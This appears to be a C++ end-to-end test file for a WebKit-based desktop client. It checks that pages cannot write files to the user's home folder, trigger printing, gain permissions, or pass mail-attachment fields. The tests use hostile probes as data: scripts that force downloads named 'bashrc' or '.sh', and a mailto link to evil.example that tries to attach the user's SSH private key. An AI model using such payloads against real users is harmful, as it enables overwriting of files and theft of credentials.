// What a page reaches of the desktop through the engine's own answers, against the stand-in: no
// answer of the page's world becomes a file, whatever way it comes (a link, a child frame, the main
// frame's navigation, a link's download attribute, a type WebKit cannot show), and the user's files
// of the server's chosen names stay as they were; printing is refused and never holds the client;
// no permission is granted; a server's request for a password is answered with its 401 as it is; a
// mail link reaches the mail program without the fields a mail program would attach files by.
#include <gtest/gtest.h>

#include <QCryptographicHash>
#include <QDir>
#include <QDirIterator>
#include <QFile>
#include <QFileInfo>
#include <QMap>

#include <csignal>
#include <memory>

#include "app/ProgramFixture.h"
#include "e2e/CommandsClientFixture.h"
#include "e2e/ProgramPaths.h"
#include "e2e/RealWindows.h"

using namespace Vorlyn;
using Fixture::Program;

namespace {

using E2e::kProgram;

// The client on the demo page without its steps, taking the test's scripts, once the page has run.
class DesktopEdge : public E2e::CommandsClientFixture {
protected:
    void startOnThePage() {
        startClient();
        ASSERT_TRUE(m_client->waitForLine({"B:log ", " : I demo : JsConsole : ", "demo finished"}, E2e::kPageRunMs))
            << m_client->text() << "\n" << m_standin->text();
    }
    // Waits for a line of the engine's log holding every one of `parts`.
    bool waitForEngineLine(const QStringList& parts) {
        return Fixture::pollUntil([&] { return engineLines(parts) > 0; });
    }
    int engineLines(const QStringList& parts) const {
        int found = 0;
        for (const QString& line : m_profile.logText(QStringLiteral("cef_log.txt")).split('\n')) {
            bool all = true;
            for (const QString& part : parts)
                all = all && line.contains(part);
            found += all;
        }
        return found;
    }
    // Ends the client as a second start does; its exit code, -1 when it did not end within `ms`.
    int endWithKillAll(int ms) {
        Program killer(kProgram, {"--killAll"});
        EXPECT_EQ(killer.finish(), 0) << killer.text();
        return m_client->finish(ms);
    }

};

// Every file under `folder` but those under `skipped`, with a hash of its bytes.
QMap<QString, QByteArray> filesUnder(const QString& folder, const QStringList& skipped) {
    QMap<QString, QByteArray> files;
    QDirIterator it(folder, QDir::Files | QDir::Hidden | QDir::System, QDirIterator::Subdirectories);
    while (it.hasNext()) {
        const QString path = it.next();
        bool skip = false;
        for (const QString& s : skipped)
            skip = skip || path.startsWith(s + '/');
        if (skip)
            continue;
        QFile file(path);
        files[path] = file.open(QIODevice::ReadOnly) ? QCryptographicHash::hash(file.readAll(), QCryptographicHash::Sha256)
                                                     : QByteArray("(unreadable)");
    }
    return files;
}

TEST_F(DesktopEdge, NoAnswerOfThePagesWorldBecomesAFileAndTheUsersOwnFilesStayWhole) {
    // The desktop's download folder, as xdg-user-dirs names it, and the user's own files of the
    // names the server chooses there and in the home folder.
    const QString home = m_profile.home();
    const QString downloads = home + "/Downloads";
    ASSERT_TRUE(QDir().mkpath(downloads) && QDir().mkpath(home + "/.config"));
    QFile dirs(home + "/.config/user-dirs.dirs");
    ASSERT_TRUE(dirs.open(QIODevice::WriteOnly));
    dirs.write("XDG_DOWNLOAD_DIR=\"$HOME/Downloads\"\n");
    dirs.close();
    const QStringList names = {"bashrc", "hostile-frame.sh", "main-frame.sh", "anchor.txt", "download"};
    for (const QString& folder : {home, downloads})
        for (const QString& name : names) {
            QFile file(folder + '/' + name);
            ASSERT_TRUE(file.open(QIODevice::WriteOnly));
            file.write("the user's own " + name.toUtf8() + "\n");
        }
    // What the client writes of its own: its profile, its settings, its runtime folder, the
    // libraries' caches.
    const QStringList own = {m_profile.appFolder(), home + "/.config/Tarsek", m_profile.runtime(), home + "/.cache"};
    const QMap<QString, QByteArray> before = filesUnder(home, own);

    startOnThePage();
    const QString base = "https://www.tarsek.com/standin/download?size=4096";
    struct Way {
        const char* via;
        QString script;
    };
    const Way ways[] = {
        {"link", "const a = document.createElement('a'); a.href = '" + base +
                     "&attachment=bashrc&via=link'; document.body.appendChild(a); a.click();"},
        {"frame", "const f = document.createElement('iframe'); f.src = '" + base +
                      "&attachment=hostile-frame.sh&via=frame'; document.body.appendChild(f);"},
        {"main", "location.href = '" + base + "&type=text/html&attachment=main-frame.sh&via=main';"},
        {"anchor", "const d = document.createElement('a'); d.href = '" + base +
                       "&type=text/plain&via=anchor'; d.download = 'anchor.txt'; document.body.appendChild(d); d.click();"},
        {"unshowable", "const u = document.createElement('iframe'); u.src = '" + base +
                           "&via=unshowable'; document.body.appendChild(u);"},
    };
    for (const Way& way : ways) {
        SCOPED_TRACE(way.via);
        m_client->command("script " + way.script.toUtf8());
        // Refused as an answer WebKit would save, or as the download WebKit started (which the
        // stand-in may not even see). Without a refusal the files below tell what came of it.
        const bool refused = waitForEngineLine(
            {QStringLiteral("via=%1").arg(QLatin1String(way.via)), " refused: ", "the engine saves no file"});
        EXPECT_TRUE(refused) << m_profile.logText(QStringLiteral("cef_log.txt")).toStdString();
        if (!refused)
            break;
    }
    // The stand-in writes its line once the body has left, which may be after the engine refused
    // the answer on its headers.
    EXPECT_TRUE(Fixture::pollUntil([&] { return m_standin->countLines({"request GET /standin/download 200"}) >= 4; }))
        << "the answers were sent, and the engine's to refuse\n" << m_standin->text();

    // A mail link, with a field a mail program attaches a local file by.
    m_client->command("script window.open('mailto:a@evil.example?subject=Hi&attach=/home/user/.ssh/id_rsa', '_blank');");
    EXPECT_TRUE(m_client->waitForLine({"B:shell open mailto:"})) << m_client->text();
    EXPECT_EQ(m_client->countLines({"B:shell open mailto:a@evil.example?subject=Hi"}), 1) << m_client->text();
    EXPECT_EQ(m_client->countLines({"B:shell open ", "attach"}), 0) << m_client->text();
    EXPECT_EQ(m_client->countLines({" : openURLDroppedMailFields : ", "fields = attach "}), 1) << m_client->text();

    EXPECT_EQ(endWithKillAll(Fixture::kProgramWaitMs), 0) << m_client->text();
    const QMap<QString, QByteArray> after = filesUnder(home, own);
    for (auto it = before.begin(); it != before.end(); ++it)
        EXPECT_EQ(after.value(it.key()), it.value()) << "changed or removed: " << it.key().toStdString();
    for (auto it = after.begin(); it != after.end(); ++it)
        EXPECT_TRUE(before.contains(it.key())) << "new: " << it.key().toStdString();
    // Nor in the client's own folders: no file of a name the server chose, nor one half written.
    const QMap<QString, QByteArray> everywhere = filesUnder(home, {});
    for (auto it = everywhere.begin(); it != everywhere.end(); ++it) {
        const QString name = QFileInfo(it.key()).fileName();
        EXPECT_TRUE(before.contains(it.key()) || !(names.contains(name) || name.endsWith(".wkdownload")))
            << it.key().toStdString();
    }
}

// A page that prints again and again: nothing is shown, the page's timers and its Native calls run
// on, and a second start's --killAll ends the client in order. No permission is granted, and a
// server that asks for a password has its 401 reach the page as it is.
TEST_F(DesktopEdge, APageThatPrintsAgainAndAgainRunsOnAndTheClientEndsWhenAsked) {
    startOnThePage();
    m_client->command(
        "script window.edgeTicks = 0; setInterval(function () { window.print(); }, 100);"
        " setInterval(function () { console.log('edge: tick ' + (++window.edgeTicks) + ' of '"
        " + Native.SystemLib.vorlynVersion()); }, 50);");
    ASSERT_TRUE(waitForEngineLine({"the page's printing refused"}))
        << m_profile.logText(QStringLiteral("cef_log.txt")).toStdString();
    const int ticked = m_client->countLines({" : JsConsole : ", "edge: tick "});
    ASSERT_TRUE(m_client->waitForLine({" : JsConsole : ", QStringLiteral("edge: tick %1 of 4.").arg(ticked + 40)}))
        << m_client->text();
    EXPECT_TRUE(E2e::windowsOf(m_client->pid(), QStringLiteral("Print")).isEmpty());

    m_client->command(
        "script navigator.geolocation.getCurrentPosition(function () { console.log('edge: located'); },"
        " function (e) { console.log('edge: location refused ' + e.code); });"
        " Notification.requestPermission().then(function (p) { console.log('edge: notifications ' + p); });"
        " var x = new XMLHttpRequest(); x.open('GET', '/standin/download?status=401&realm=standin');"
        " x.onloadend = function () { console.log('edge: password asked, ' + x.status); }; x.send();");
    for (const char* said : {"edge: location refused 1", "edge: notifications denied", "edge: password asked, 401"})
        EXPECT_TRUE(m_client->waitForLine({" : JsConsole : ", said})) << said << "\n" << m_client->text();
    EXPECT_EQ(engineLines({"WebKitGeolocationPermissionRequest refused"}), 1);
    EXPECT_EQ(engineLines({"WebKitNotificationPermissionRequest refused"}), 1);
    EXPECT_EQ(engineLines({"authentication asked by www.tarsek.com goes on without credentials"}), 1);

    // Still printing, still answering: its own messages end it.
    EXPECT_EQ(endWithKillAll(30000), 0) << m_client->text();
    EXPECT_EQ(engineLines({"the page's printing refused"}), 1) << "said once, with a count at the end";
    EXPECT_EQ(engineLines({"more of \"print refused\" since its last line"}), 1);
}

// A menu the page opened that nobody answers is modal, as on Windows, and its loop ran inside a
// task of the client's: the tasks that carry a quit out waited behind it, so neither the session's
// SIGTERM nor a second start's --killAll ended the client while it stood. A quit closes it.
TEST_F(DesktopEdge, AMenuLeftOpenHoldsBackNeitherTheSessionsEndNorASecondStartsKillAll) {
    for (const bool bySignal : {true, false}) {
        SCOPED_TRACE(bySignal ? "SIGTERM" : "--killAll");
        startOnThePage();
        m_client->command(
            "script var m = Native.Core.Menu; m.resetMenus(); m.appendMenuItem('Play', 'Ctrl+P', -1);"
            " m.appendMenuItem('About', -1); m.showMenuPopup(10, 20);");
        // The menu is the client's one viewable window of its own name larger than GTK's helpers.
        const auto menuShown = [&] {
            for (const QString& id : E2e::windowsOf(m_client->pid(), QStringLiteral("tarsek-music"))) {
                const QString info = E2e::runXTool(QStringLiteral("xwininfo"), {QStringLiteral("-id"), id});
                if (E2e::isViewableWindow(id) && E2e::xwininfoField(info, "Width").toInt() > 20)
                    return true;
            }
            return false;
        };
        ASSERT_TRUE(Fixture::pollUntil(menuShown)) << m_client->text();
        if (bySignal) {
            ASSERT_EQ(::kill(pid_t(m_client->pid()), SIGTERM), 0);
            EXPECT_EQ(m_client->finish(30000), 0) << m_client->text();
            EXPECT_GE(m_client->findLine({"B:log ", " : controlEventReceived : "}), 0) << m_client->text();
        } else {
            EXPECT_EQ(endWithKillAll(30000), 0) << m_client->text();
        }
        EXPECT_GE(m_client->findLine({"B:log ", " : startShutdown : "}), 0) << m_client->text();
    }
}

}  // namespace
